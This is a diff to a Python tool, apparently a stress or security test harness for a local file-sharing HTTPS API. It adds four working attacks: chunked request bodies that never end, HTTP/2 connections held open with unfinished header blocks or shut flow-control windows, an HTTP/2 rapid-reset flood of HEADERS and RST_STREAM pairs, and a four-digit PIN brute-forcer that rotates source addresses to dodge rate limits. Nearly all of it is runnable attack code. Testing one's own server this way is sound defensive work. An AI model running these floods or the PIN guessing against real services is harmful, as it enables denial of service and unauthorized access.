@@ -11,8 +11,19 @@ Each prints what it saw as plain lines on standard output.
   early         an upload body far beyond what the route reads, then a
                 register on the same HTTP/2 connection
   tiny-frames   a POST whose body goes in DATA frames of one byte each
+  chunked       HTTP/1.1 registers whose chunked body leaves a line open for
+                ever: a chunk extension or a trailer without its line end
+  h2-hold       HTTP/2 connections from many source addresses that open a
+                header block and never end it, or shut their window and ask
+                for 32 answers, then say nothing; each reopened when closed
+  rapid-reset   HTTP/2 HEADERS each followed by RST_STREAM, 100 pairs a write,
+                from many source addresses
+  pin-guess     one new TLS connection per PIN guessed, rotating through many
+                source addresses
 """
 import argparse
+import select
+import threading
 import hashlib
 import json
 import os
@@ -297,11 +308,280 @@ def tiny_frames(args):
     out("status", status, len(body), sent)
 
 
+def sources_of(text):
+    """"10.77.0.3-254" or "a,b,c"."""
+    if "-" in text and "," not in text:
+        first, last = text.rsplit("-", 1)
+        base, start = first.rsplit(".", 1)
+        return ["%s.%d" % (base, i) for i in range(int(start), int(last) + 1)]
+    return text.split(",")
+
+
+def endless_register(args, mode):
+    """One register whose chunked body never ends its line; (status, bytes
+    sent when the answer came)."""
+    sock = connect(args)
+    head = ("POST /api/dozuvurez/v2/register HTTP/1.1\r\nHost: %s:%d\r\nContent-Type: application/json\r\n"
+            "Transfer-Encoding: chunked\r\n\r\n" % (args.host, args.port)).encode()
+    if mode == "ext":
+        lead, filler = b"1;", b"a" * 16384
+    else:
+        lead, filler = b'5\r\n{"a":\r\n0\r\nX-Trailer: ', b"b" * 16384
+    pending, sent, got, answered_at = head + lead, 0, b"", None
+    sock.setblocking(False)
+    deadline = time.time() + 30
+    while time.time() < deadline:
+        try:
+            data = sock.recv(65536)
+            if not data:
+                break
+            got += data
+            if answered_at is None:
+                answered_at = sent
+            if b"\r\n\r\n" in got:
+                break
+        except (ssl.SSLWantReadError, BlockingIOError):
+            pass
+        except OSError:
+            break
+        if sent < args.max_bytes:
+            try:
+                n = sock.send(pending or filler)
+                if pending:
+                    pending = pending[n:]
+                sent += n
+                continue
+            except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
+                pass
+            except OSError:
+                pass
+        select.select([sock], [sock] if sent < args.max_bytes else [], [], 0.05)
+    sock.close()
+    status = got.split(b" ")[1].decode() if got.startswith(b"HTTP/1.1 ") else "none"
+    return status, sent if answered_at is None else answered_at
+
+
+def chunked(args):
+    end = time.time() + args.seconds
+    statuses, most, n = {}, 0, 0
+    while n < args.count and time.time() < end:
+        mode = args.mode if args.mode != "both" else ("ext", "trailer")[n % 2]
+        status, sent = endless_register(args, mode)
+        statuses[status] = statuses.get(status, 0) + 1
+        most = max(most, sent)
+        n += 1
+    out("attacks", n)
+    out("statuses", " ".join("%s:%d" % kv for kv in sorted(statuses.items())))
+    out("most-sent", most)
+
+
+def hpack_literal(index, value):
+    """Literal header field without indexing, indexed name (RFC 7541 6.2.2)."""
+    return hpack_int(index, 4, 0) + hpack_int(len(value), 7, 0) + value
+
+
+def request_block(args, method, path):
+    """:method, :scheme, :path and :authority of one request, HPACK-encoded."""
+    scheme = b"\x87" if args.cert else b"\x86"
+    return ({"GET": b"\x82", "POST": b"\x83"}[method] + scheme + hpack_literal(4, path.encode()) +
+            hpack_literal(1, ("%s:%d" % (args.host, args.port)).encode()))
+
+
+class HeldConnection:
+    """One HTTP/2 connection that holds a header block open ("block") or
+    shuts its window and asks for 32 answers ("window"), then says nothing
+    (the second acknowledges the server's SETTINGS, as any peer must)."""
+
+    def __init__(self, args, kind, source):
+        self.kind, self.source, self.start = kind, source, time.time()
+        self.sock = connect(args, source, timeout=5)
+        self.frames = Frames(self.sock)
+        settings = struct.pack(">HI", 4, 0) if kind == "window" else b""
+        data = PREFACE + frame(SETTINGS, 0, 0, settings)
+        block = request_block(args, "GET", "/api/dozuvurez/v2/info")
+        if kind == "block":
+            data += frame(HEADERS, END_STREAM, 1, block)
+        else:
+            for i in range(32):
+                data += frame(HEADERS, END_STREAM | END_HEADERS, 1 + 2 * i, block)
+        self.sock.sendall(data)
+        self.sock.setblocking(False)
+        self.resets = []
+
+    def pump(self):
+        """Reads what came; False once the server has closed."""
+        while True:
+            try:
+                data = self.sock.recv(65536)
+            except (ssl.SSLWantReadError, BlockingIOError):
+                return True
+            except OSError:
+                return False
+            if not data:
+                return False
+            self.frames.buf += data
+            while len(self.frames.buf) >= 9:
+                n = struct.unpack(">I", b"\0" + self.frames.buf[:3])[0]
+                if len(self.frames.buf) < 9 + n:
+                    break
+                head, self.frames.buf = self.frames.buf[:9 + n], self.frames.buf[9 + n:]
+                kind, flags = head[3], head[4]
+                # Inside a header block no other frame may come.
+                if kind == SETTINGS and not flags & ACK and self.kind == "window":
+                    try:
+                        self.sock.sendall(frame(SETTINGS, ACK, 0))
+                    except (ssl.SSLWantWriteError, BlockingIOError, OSError):
+                        pass
+                elif kind == RST_STREAM:
+                    self.resets.append(time.time() - self.start)
+
+
+def h2_hold(args):
+    sources = sources_of(args.sources)
+    kinds = ["block", "window"] if args.kind == "both" else [args.kind]
+    wanted = [(src, kinds[i % len(kinds)]) for src in sources for i in range(args.per_source)]
+    held, refused, lifetimes, resets = {}, 0, {k: [] for k in kinds}, []
+    end = time.time() + args.seconds
+    told = False
+    while time.time() < end:
+        for slot, (src, kind) in enumerate(wanted):
+            if slot in held:
+                continue
+            try:
+                held[slot] = HeldConnection(args, kind, src)
+            except (OSError, ssl.SSLError):
+                refused += 1
+        if not told:
+            out("holding", len(held))
+            told = True
+        socks = {c.sock: slot for slot, c in held.items()}
+        ready = select.select(list(socks), [], [], 0.2)[0] if socks else time.sleep(0.2) or []
+        for sock in ready:
+            slot = socks[sock]
+            c = held[slot]
+            if not c.pump():
+                lifetimes[c.kind].append(time.time() - c.start)
+                resets.extend(c.resets)
+                c.sock.close()
+                del held[slot]
+    for c in held.values():
+        resets.extend(c.resets)
+    for kind in kinds:
+        life = lifetimes[kind]
+        out("closed", kind, len(life), "%.1f" % (min(life) if life else 0), "%.1f" % (max(life) if life else 0))
+    out("resets", len(resets), "%.1f" % (min(resets) if resets else 0), "%.1f" % (max(resets) if resets else 0))
+    out("refused", refused)
+
+
+def rapid_reset(args):
+    sources = sources_of(args.sources)
+    block = request_block(args, "POST", "/api/dozuvurez/v2/register")
+    counts = {"pairs": 0, "connections": 0}
+    lock = threading.Lock()
+    end = time.time() + args.seconds
+
+    def one_source(src):
+        while time.time() < end:
+            try:
+                sock = connect(args, src, timeout=5)
+                sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
+            except (OSError, ssl.SSLError):
+                time.sleep(0.05)
+                continue
+            with lock:
+                counts["connections"] += 1
+            sock.setblocking(False)
+            stream = 1
+            try:
+                while time.time() < end and stream < (1 << 30):
+                    batch = bytearray()
+                    for _ in range(args.batch):
+                        batch += frame(HEADERS, END_HEADERS, stream, block)
+                        batch += frame(RST_STREAM, 0, stream, struct.pack(">I", 8))  # CANCEL
+                        stream += 2
+                    view = memoryview(batch)
+                    while view and time.time() < end:
+                        try:
+                            n = sock.send(view)
+                            view = view[n:]
+                        except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
+                            select.select([sock], [sock], [], 0.05)
+                        try:
+                            while sock.recv(65536):
+                                pass
+                            break_out = True
+                        except (ssl.SSLWantReadError, BlockingIOError):
+                            break_out = False
+                        if break_out:
+                            raise OSError("closed")
+                    with lock:
+                        counts["pairs"] += args.batch
+            except OSError:
+                pass
+            sock.close()
+
+    threads = [threading.Thread(target=one_source, args=(src,)) for src in sources for _ in range(args.per_source)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    out("pairs", counts["pairs"], "connections", counts["connections"])
+
+
+def pin_guess(args):
+    import http.client
+    sources = sources_of(args.sources)
+    body = json.dumps({"info": {"alias": "Guess", "version": "2.1", "deviceType": "desktop",
+                                "fingerprint": args.fingerprint, "port": 53317, "protocol": "https",
+                                "download": False},
+                       "files": {"f1": {"id": "f1", "fileName": "g.epub", "size": 1,
+                                        "fileType": "application/epub+zip"}}})
+    lock = threading.Lock()
+    state = {"next": args.first, "sent": 0, "source": 0}
+    statuses, found = {}, []
+    end = time.time() + args.seconds
+
+    def worker():
+        ctx = tls_context(args.cert, args.key)
+        while time.time() < end:
+            with lock:
+                if state["sent"] >= args.count:
+                    return
+                guess = "%04d" % (state["next"] % 10000)
+                src = sources[state["source"] % len(sources)]
+                state["next"] += 1
+                state["source"] += 1
+                state["sent"] += 1
+            c = http.client.HTTPSConnection(args.host, args.port, context=ctx, timeout=20, source_address=(src, 0))
+            try:
+                c.request("POST", "/api/dozuvurez/v2/prepare-upload?pin=" + guess, body,
+                          {"Content-Type": "application/json"})
+                status = str(c.getresponse().status)
+            except (OSError, http.client.HTTPException) as e:
+                status = type(e).__name__
+            c.close()
+            with lock:
+                statuses[status] = statuses.get(status, 0) + 1
+                if status == "200":
+                    found.append(guess)
+                if status == "429" and statuses[status] == 1:
+                    out("shut", sum(statuses.values()))
+
+    threads = [threading.Thread(target=worker) for _ in range(args.threads)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    out("statuses", " ".join("%s:%d" % kv for kv in sorted(statuses.items())))
+    out("found", " ".join(found) or "none")
+
+
 def main():
     p = argparse.ArgumentParser()
     sub = p.add_subparsers(dest="cmd", required=True)
     cmds = {"hpack-flood": hpack_flood, "registers": registers, "hold": hold, "early": early,
-            "tiny-frames": tiny_frames}
+            "tiny-frames": tiny_frames, "chunked": chunked, "h2-hold": h2_hold, "rapid-reset": rapid_reset,
+            "pin-guess": pin_guess}
     subs = {name: sub.add_parser(name) for name in cmds}
     for s in subs.values():
         s.add_argument("--host", required=True)
@@ -320,6 +600,20 @@ def main():
     subs["early"].add_argument("--path", required=True)
     subs["early"].add_argument("--size", type=int, default=10 * 1000 * 1000)
     subs["tiny-frames"].add_argument("--pad", type=int, default=2900)
+    subs["chunked"].add_argument("--mode", choices=["ext", "trailer", "both"], default="both")
+    subs["chunked"].add_argument("--count", type=int, default=4)
+    subs["chunked"].add_argument("--seconds", type=float, default=60)
+    subs["chunked"].add_argument("--max-bytes", type=int, default=64 << 20)
+    for name in ("h2-hold", "rapid-reset", "pin-guess"):
+        subs[name].add_argument("--sources", required=True)
+        subs[name].add_argument("--seconds", type=float, default=20)
+    subs["h2-hold"].add_argument("--kind", choices=["block", "window", "both"], default="both")
+    subs["h2-hold"].add_argument("--per-source", type=int, default=8)
+    subs["rapid-reset"].add_argument("--per-source", type=int, default=1)
+    subs["rapid-reset"].add_argument("--batch", type=int, default=100)
+    subs["pin-guess"].add_argument("--first", type=int, default=0)
+    subs["pin-guess"].add_argument("--count", type=int, default=10000)
+    subs["pin-guess"].add_argument("--threads", type=int, default=16)
     args = p.parse_args()
     cmds[args.cmd](args)
 
